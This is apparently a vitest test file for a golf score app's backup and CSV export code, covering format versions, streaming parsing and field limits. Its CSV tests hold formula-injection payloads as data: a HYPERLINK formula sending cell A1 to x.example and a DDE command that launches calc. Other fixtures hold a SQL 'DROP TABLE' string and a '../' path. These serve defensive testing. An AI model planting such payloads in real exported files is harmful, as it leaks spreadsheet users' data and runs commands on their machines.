import { describe, expect, it } from 'vitest';
import {
  BackupReader,
  backupStem,
  backupText,
  csvField,
  csvText,
  fileParsOf,
  offsetOf,
  readBackup,
  restorableRound,
  type FileParEntry,
  type FileRound,
  type ScoreEntry,
} from './backupFile';

const scores: ScoreEntry[] = [
  { id: 1, location: 'Pine Hill, 6/2', score: 'Ann 72, Bob "the arm" 75' },
  { id: 4, location: '<b>Oak</b> & Elm', score: '' },
];
const pars: FileParEntry[] = [
  { folder: 'scores/18', name: 'D1', text: 'par 3; é', expires: '2027-11-18T08:30:00.000Z' },
  { folder: 'scores/9', name: 'total2', text: '27', expires: '2027-01-02T00:00:00.000Z' },
];
const made = new Date('2026-12-23T07:00:00Z');
const nine = (texts: string) => texts.split(',');
const rounds: FileRound[] = [
  {
    token: 'b1f0',
    card: 'scores/9/9two',
    startedAt: '2026-12-22T09:00:00.000Z',
    finishedAt: '2026-12-22T10:30:00.000Z',
    course: 'Pine "Hill"; DROP TABLE rounds',
    pars: nine('3,3,4,,3,5,x,3,4'),
    players: [
      { name: 'Ann', holes: nine('3,2,4,,3,6,3,3,4') },
      { name: '=Bob', holes: nine(' 4 ,3,5,3,3,5,3,3,0') },
    ],
  },
  // Read from another app's export: 21 holes, a team among 20 players, a rating, its course and layout.
  {
    token: 'csv-1x-abc',
    card: 'imported',
    startedAt: '2026-10-28T17:04:00.000Z',
    finishedAt: '2026-10-28T18:51:00.000Z',
    course: 'Oak Park (Long)',
    pars: Array<string>(21).fill('3'),
    players: Array.from({ length: 20 }, (_, i) => ({
      name: i ? `P${i}` : 'Cleo + Dev',
      holes: Array<string>(21).fill(i ? '4' : ''),
      ...(i === 1 ? { rating: 194 } : {}),
    })),
    from: { courseName: 'Oak Park', layout: 'Long' },
  },
];

describe('backup file', () => {
  it('reads back exactly what it was made of', () => {
    expect(readBackup(backupText(scores, pars, made, rounds))).toEqual({
      backup: { format: 'holvane-backup', version: 2, made: '2026-12-23T07:00:00.000Z', scores, pars, rounds },
    });
  });

  it('starts with its format and version, and is named by the local day', () => {
    expect(backupText([], [], made)).toMatch(/^\{"format":"holvane-backup","version":2,/);
    // Written in pieces, it is JSON.
    expect(backupText(scores, pars, made, rounds)).toBe(
      JSON.stringify({ format: 'holvane-backup', version: 2, made: made.toISOString(), scores, pars, rounds }),
    );
    expect(backupStem(new Date(2026, 0, 5, 23, 59))).toBe('scores-2026-01-05');
  });

  it('reads a version 1 file as earlier builds wrote it: entries and pars, no rounds', () => {
    const earlier = JSON.stringify({ format: 'holvane-backup', version: 1, made: made.toISOString(), scores, pars });
    expect(readBackup(earlier)).toEqual({ backup: { format: 'holvane-backup', version: 1, made: made.toISOString(), scores, pars } });
  });

  const whole = backupText(scores, pars, made, rounds);
  const withRecord = (change: (b: Record<string, unknown>) => void) => {
    const b = JSON.parse(whole) as Record<string, unknown>;
    change(b);
    return JSON.stringify(b);
  };
  const firstScore = (b: Record<string, unknown>) => (b.scores as Record<string, unknown>[])[0] as Record<string, unknown>;
  const secondPar = (b: Record<string, unknown>) => (b.pars as Record<string, unknown>[])[1] as Record<string, unknown>;

  it.each([
    ['plain text', 'location,score\r\nPine,72\r\n', 'This file is not a score backup.'],
    ['an empty file', '', 'This file is not a score backup.'],
    ['other JSON', '{"scores":[]}', 'This file is not a score backup.'],
    ['a JSON list', '[1,2]', 'This file is not a score backup.'],
    ['no version', '{"format":"holvane-backup","scores":[],"pars":[]}', 'This file is not a score backup.'],
    ['version 3', withRecord((b) => (b.version = 3)), 'This backup is of version 3, which this app cannot read.'],
    ['version 1.5', withRecord((b) => (b.version = 1.5)), 'This backup is of version 1.5, which this app cannot read.'],
    ['version 1 with rounds', withRecord((b) => (b.version = 1)), 'This file is not a score backup.'],
    ['version 2 without rounds', withRecord((b) => delete b.rounds), 'This backup has a bad record: its rounds are not a list.'],
    ['version "1"', withRecord((b) => (b.version = '1')), 'This backup is of version "1", which this app cannot read.'],
    ['cut in a record', whole.slice(0, whole.length - 40), 'This backup is cut short: the file ends before its last record.'],
    ['cut before the end', whole.slice(0, -1), 'This backup is cut short: the file ends before its last record.'],
    ['cut inside its format name', whole.slice(0, 15), 'This backup is cut short: the file ends before its last record.'],
    ['scores not a list', withRecord((b) => (b.scores = {})), 'This backup has a bad record: its score entries are not a list.'],
    ['pars missing', withRecord((b) => delete b.pars), 'This backup has a bad record: its pars are not a list.'],
    [
      'a score without location',
      withRecord((b) => delete firstScore(b).location),
      'This backup has a bad record: score entry 1 has no location text.',
    ],
    ['a numeric score', withRecord((b) => (firstScore(b).score = 72)), 'This backup has a bad record: score entry 1 has no score text.'],
    ['a score id 0', withRecord((b) => (firstScore(b).id = 0)), 'This backup has a bad record: score entry 1 has no valid id.'],
    [
      'a score as text',
      withRecord((b) => ((b.scores as unknown[])[1] = 'x')),
      'This backup has a bad record: score entry 2 is not a record.',
    ],
    [
      'a par of another folder',
      withRecord((b) => (secondPar(b).folder = 'scores/nojs')),
      'This backup has a bad record: par entry 2 has no scorecard folder.',
    ],
    [
      'a par named with a blank',
      withRecord((b) => (secondPar(b).name = 'D 1')),
      'This backup has a bad record: par entry 2 has no valid name.',
    ],
    ['a par without text', withRecord((b) => (secondPar(b).text = null)), 'This backup has a bad record: par entry 2 has no text.'],
    [
      'a par with a broken expiry',
      withRecord((b) => (secondPar(b).expires = 'soon')),
      'This backup has a bad record: par entry 2 has no valid expiry.',
    ],
    ...(
      [
        ['a round without token', (r) => (r.token = ''), 'has no valid token'],
        ['a round of no scorecard', (r) => (r.card = '../index'), 'has no scorecard'],
        ['a round finished before it started', (r) => (r.finishedAt = '2026-12-22T08:00:00.000Z'), 'has no valid times'],
        ['a round with a broken time', (r) => (r.startedAt = 'today'), 'has no valid times'],
        ['a round with a numeric course', (r) => (r.course = 7), 'has no course text'],
        ['a round of ten holes', (r) => (r.pars = [...(r.pars as string[]), '3']), 'has no pars of 9 or 18 holes'],
        ['a round with a numeric par', (r) => ((r.pars as unknown[])[0] = 3), 'has no pars of 9 or 18 holes'],
        ['a round of six players', (r) => (r.players = Array<unknown>(6).fill((r.players as unknown[])[0])), 'has no players'],
        ['a round of no player', (r) => (r.players = []), 'has no players'],
        ['a round of a scorecard with 21 holes', (r) => (r.pars = Array<string>(21).fill('3')), 'has no pars of 9 or 18 holes'],
        [
          'a rating that is none',
          (r) => (r.players = [{ ...(r.players as object[])[0], rating: 'high' }]),
          'has a player with a rating that is none',
        ],
        ['a course it came from that is none', (r) => (r.from = 'Oak'), 'has no course and layout it came from'],
        [
          'a player short of a hole',
          (r) => (r.players = [(r.players as unknown[])[0], { name: 'Bob', holes: nine('1,1,1,1,1,1,1,1') }]),
          'has a player without a name or holes',
        ],
      ] as [string, (r: Record<string, unknown>) => void, string][]
    ).map(([what, change, why]): [string, string, string] => [
      what,
      withRecord((b) => change((b.rounds as Record<string, unknown>[])[0] as Record<string, unknown>)),
      `This backup has a bad record: round 1 ${why}.`,
    ]),
  ])('refuses %s', (_what, text, problem) => {
    expect(readBackup(text)).toEqual({ problem });
  });
});

describe('score log as CSV', () => {
  it('quotes fields with commas, quotes and line breaks, and ends lines with CRLF', () => {
    expect(csvText([...scores, { id: 5, location: 'two\nlines', score: 'plain' }])).toBe(
      '\uFEFFlocation,score\r\n"Pine Hill, 6/2","Ann 72, Bob ""the arm"" 75"\r\n<b>Oak</b> & Elm,\r\n"two\nlines",plain\r\n',
    );
  });
});

describe('score log as CSV, opened by a spreadsheet', () => {
  it.each([
    ['=HYPERLINK("http://x.example/?"&A1,"Click me")', '"\'=HYPERLINK(""http://x.example/?""&A1,""Click me"")"'],
    ['=1+1', "'=1+1"],
    ["=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"],
    ['+1', "'+1"],
    ['-2 against par', "'-2 against par"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\tat a tab', "'\tat a tab"],
    ['\rat a return', '"\'\rat a return"'],
    ['Pärnu Järve 3-2', 'Pärnu Järve 3-2'],
    ["it's 72 = par", "it's 72 = par"],
  ])('keeps %j a text: %j', (text, field) => {
    expect(csvField(text)).toBe(field);
  });

  it('starts with a byte order mark, so that letters beyond ASCII read as written', () => {
    const bytes = new TextEncoder().encode(csvText([{ id: 1, location: 'Pärnu Järve', score: '54' }]));
    expect([...bytes.slice(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    expect(new TextDecoder().decode(bytes)).toBe('location,score\r\nPärnu Järve,54\r\n');
  });
});

describe('backup read as a stream', () => {
  const whole = backupText(scores, pars, made, rounds);
  /** The text in pieces of `size` characters, through one reader. */
  const inPieces = (text: string, size: number) => {
    const seen: unknown[] = [];
    const reader = new BackupReader({
      score: (e, i) => seen.push(['score', i, e]),
      par: (e, i) => seen.push(['par', i, e]),
      round: (e, i) => seen.push(['round', i, e]),
    });
    for (let at = 0; at < text.length; at += size) reader.push(text.slice(at, at + size));
    if (!text.length) reader.push('');
    return { outcome: reader.end(), seen };
  };

  it.each([1, 2, 3, 7, 64, 1 << 20])('hands on every record, in order, whatever the pieces (%i characters)', (size) => {
    const { outcome, seen } = inPieces(` \n${whole}\n `, size);
    expect(seen).toEqual([
      ...scores.map((e, i) => ['score', i, e]),
      ...pars.map((e, i) => ['par', i, e]),
      ...rounds.map((r, i) => ['round', i, r]),
    ]);
    expect(outcome).toEqual({
      summary: { made: made.toISOString(), version: 2, scores: 2, pars: 2, rounds: 2, identity: expect.any(String) as string },
    });
  });

  it('tells files apart by their text, and the same text alike', () => {
    const identity = (text: string) => {
      const { outcome } = inPieces(text, 5);
      return 'summary' in outcome ? outcome.summary.identity : outcome.problem;
    };
    const other = backupText([{ ...scores[0], score: 'Ann 73, Bob "the arm" 75' } as ScoreEntry, ...scores.slice(1)], pars, made);
    expect(identity(whole)).toBe(identity(`${whole}`));
    expect(identity(other)).not.toBe(identity(whole));
    expect(identity(other).length).toBeGreaterThan(10);
  });

  it.each([
    ['a key after the end', `${whole.slice(0, -1)},"more":1}`, null],
    ['keys in another order', '{"version":1,"pars":[],"scores":[],"format":"holvane-backup"}', null],
    ['text after the end', `${whole}x`, 'This backup is cut short: the file ends before its last record.'],
    ['a list ending in a comma', whole.replace('],"pars"', ',],"pars"'), 'This backup is cut short: the file ends before its last record.'],
    ['a string with braces and quotes', backupText([{ id: 1, location: '{"]}\\', score: '[' }], [], made), null],
    ['nested JSON', '{"format":"holvane-backup","version":1,"x":{"a":[1,{"b":"}"}]},"scores":[],"pars":[]}', null],
  ])('reads %s as JSON does', (_what, text, problem) => {
    const { outcome } = inPieces(text, 3);
    let parsed: unknown;
    try {
      parsed = JSON.parse(text);
    } catch {
      parsed = undefined;
    }
    expect(parsed === undefined).toBe(problem !== null);
    expect('problem' in outcome ? outcome.problem : null).toBe(problem);
  });
});

describe('pars as Back Up writes them', () => {
  it('leaves out every kept record a restore would refuse, and writes the rest as they are kept', () => {
    const expires = Date.parse('2027-11-18T08:30:00.000Z');
    const kept = { folder: 'scores/18', name: 'D1', text: 'par 3; é', expires };
    expect(
      fileParsOf([
        kept,
        { ...kept, expires: Infinity },
        { ...kept, expires: 8.64e15 + 1 },
        { ...kept, folder: 'scores/nojs' },
        { ...kept, name: 'D 1' },
        { ...kept, folder: 'scores/9', name: 'total', expires: 8.64e15 },
      ]),
    ).toEqual([
      { folder: 'scores/18', name: 'D1', text: 'par 3; é', expires: '2027-11-18T08:30:00.000Z' },
      { folder: 'scores/9', name: 'total', text: 'par 3; é', expires: '+275760-09-13T00:00:00.000Z' },
    ]);
  });
});

describe('a restored file held to the limits of the format', () => {
  const now = Date.parse('2026-12-23T07:00:00Z');
  const round = (token: string, course: string): FileRound => ({ ...(rounds[0] as FileRound), token, course });
  const three = [round('b1f0', 'Pine Hill'), round('c2e1', 'Oak Vale'), round('d3a2', 'Elm Park')];
  /** The file as a person would lay it out, one field a line, with the third round changed. */
  const laidOut = (change: (r: Record<string, unknown>) => void) => {
    const b = JSON.parse(backupText(scores, pars, made, three)) as { rounds: Record<string, unknown>[] };
    change(b.rounds[2] as Record<string, unknown>);
    return JSON.stringify(b, null, 2);
  };
  /** The line (from 1) of the `nth` line of the text that holds `marker`. */
  const lineOf = (text: string, marker: string, nth = 1) => {
    const lines = text.split('\n');
    let seen = 0;
    return lines.findIndex((line) => line.includes(marker) && ++seen === nth) + 1;
  };
  const player = (r: Record<string, unknown>, seat: number) =>
    (r.players as Record<string, unknown>[])[seat] as { name: string; holes: string[] };
  const bad = (line: number, why: string) => `This backup has a bad record: round 3 on line ${line} ${why}.`;

  it.each([
    [
      'the token of another round',
      (r) => (r.token = 'b1f0'),
      '"token": "b1f0"',
      2,
      (line) => `Line ${line}: this round's token was already used in this file.`,
    ],
    [
      'a start before 2000',
      (r) => (r.startedAt = '1999-12-31T23:59:59.999Z'),
      '1999-12-31',
      1,
      (line) => bad(line, 'has its startedAt outside 2000-01-01 to 2036-12-23'),
    ],
    [
      'a finish at the last date there is',
      (r) => (r.finishedAt = '+275760-09-13T00:00:00.000Z'),
      '+275760',
      1,
      (line) => bad(line, 'has its finishedAt outside 2000-01-01 to 2036-12-23'),
    ],
    [
      'a finish just over ten years ahead',
      (r) => (r.finishedAt = '2036-12-23T07:00:00.001Z'),
      '2036-12-23',
      1,
      (line) => bad(line, 'has its finishedAt outside 2000-01-01 to 2036-12-23'),
    ],
    [
      'a course of 201 characters',
      (r) => (r.course = 'C'.repeat(201)),
      'CCCC',
      1,
      (line) => bad(line, 'has its course longer than 200 characters'),
    ],
    [
      "a player's name of 201 characters",
      (r) => (player(r, 1).name = 'N'.repeat(201)),
      'NNNN',
      1,
      (line) => bad(line, "has player 2's name longer than 200 characters"),
    ],
    [
      'a hole text of 21 characters',
      (r) => (player(r, 1).holes[4] = '4'.repeat(21)),
      '444444',
      1,
      (line) => bad(line, "has player 2's hole 5 longer than 20 characters"),
    ],
    [
      'a par of 21 characters',
      (r) => ((r.pars as string[])[2] = 'p'.repeat(21)),
      'pppp',
      1,
      (line) => bad(line, 'has the par of hole 3 longer than 20 characters'),
    ],
  ] as [string, (r: Record<string, unknown>) => void, string, number, (line: number) => string][])(
    'refuses a round with %s, naming the line of the field',
    (_what, change, marker, nth, problem) => {
      const text = laidOut(change);
      const line = lineOf(text, marker, nth);
      expect(line).toBeGreaterThan(40);
      expect(readBackup(text, now)).toEqual({ problem: problem(line) });
      // The same, however the file is read in pieces.
      for (const size of [1, 7, 4096]) {
        const reader = new BackupReader({}, now);
        for (let at = 0; at < text.length; at += size) reader.push(text.slice(at, at + size));
        expect(reader.end()).toEqual({ problem: problem(line) });
      }
    },
  );

  it('keeps a round right at every limit', () => {
    const text = laidOut((r) => {
      r.startedAt = '2000-01-01T00:00:00.000Z';
      r.finishedAt = '2036-12-23T07:00:00.000Z';
      r.course = '🥏'.repeat(100);
      player(r, 0).name = 'N'.repeat(200);
      player(r, 1).holes[8] = '9'.repeat(20);
      (r.pars as string[])[0] = 'p'.repeat(20);
    });
    const outcome = readBackup(text, now);
    expect('backup' in outcome && outcome.backup.rounds?.map((r) => r.token)).toEqual(['b1f0', 'c2e1', 'd3a2']);
  });

  it('names line 1 in a file on one line, as Back Up writes it', () => {
    expect(readBackup(backupText(scores, pars, made, [three[0] as FileRound, three[0] as FileRound]), now)).toEqual({
      problem: "Line 1: this round's token was already used in this file.",
    });
  });

  it('finds the value a JSON reader takes, also where a key is given twice', () => {
    const text = '{"a": [1, {"b": "x,]}"}, 3],\n "course": "first",\n "course": "last"}';
    expect(text.slice(offsetOf(text, ['a', 1, 'b']))).toMatch(/^"x,]}"/);
    expect(text.slice(offsetOf(text, ['a', 2]))).toMatch(/^3]/);
    expect(text.slice(offsetOf(text, ['course']))).toMatch(/^"last"/);
    expect(offsetOf(text, ['missing'])).toBe(0);
  });
});

describe('rounds as Back Up writes them', () => {
  it('leaves out a round kept by an earlier build that a restore would refuse', () => {
    const now = Date.parse('2026-12-23T07:00:00Z');
    const kept = rounds[0] as FileRound;
    expect(
      [
        kept,
        { ...kept, finishedAt: '+275760-09-13T00:00:00.000Z' },
        { ...kept, startedAt: '1990-01-01T00:00:00.000Z' },
        { ...kept, course: 'C'.repeat(201) },
        { ...kept, players: [{ name: 'Ann', holes: [...kept.pars.slice(1), 'x'.repeat(21)] }] },
      ].map((round) => restorableRound(round, now)),
    ).toEqual([true, false, false, false, false]);
  });
});
